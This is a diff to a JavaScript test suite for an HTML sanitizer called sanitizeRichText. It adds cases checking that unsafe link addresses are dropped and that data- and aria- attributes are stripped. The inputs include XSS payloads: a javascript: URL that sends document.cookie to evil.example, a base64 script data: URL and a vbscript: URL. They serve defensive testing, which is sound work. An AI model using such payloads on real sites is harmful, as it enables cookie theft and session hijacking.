@@ -44,6 +44,10 @@ describe('sanitizeRichText', () => {
     'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
     'vbscript:msgbox(1)',
     '/relative/path',
+    // A web address later in the text does not make the link one.
+    'javascript:fetch("https://evil.example/"+document.cookie)',
+    'data:text/html,<a href=mailto:x>',
+    'x-https://partner.example/',
   ])('drops the address of a link to %j', (href) => {
     const link = parse(`<a href="${href}">win</a>`).querySelector('a');
     expect(link?.textContent).toBe('win');
@@ -59,6 +63,16 @@ describe('sanitizeRichText', () => {
     expect(web?.hasAttribute('target')).toBe(false);
     expect(web?.getAttribute('rel')).toBe('noopener noreferrer');
     expect(mail?.getAttribute('href')).toBe('mailto:help@example.com');
+  });
+
+  it('keeps no data- or aria- attributes, which the app’s own code and styles read', () => {
+    const root = parse(
+      '<p data-route="myaccount" aria-hidden="true" aria-label="Close" data-x="1">Bonus <span data-testid="t" aria-live="assertive">now</span></p>',
+    );
+    expect(root.textContent).toBe('Bonus now');
+    for (const el of root.querySelectorAll('*')) {
+      expect([...el.attributes].map((a) => a.name)).toEqual([]);
+    }
   });
 
   it('keeps formatting, without styles, classes or ids', () => {
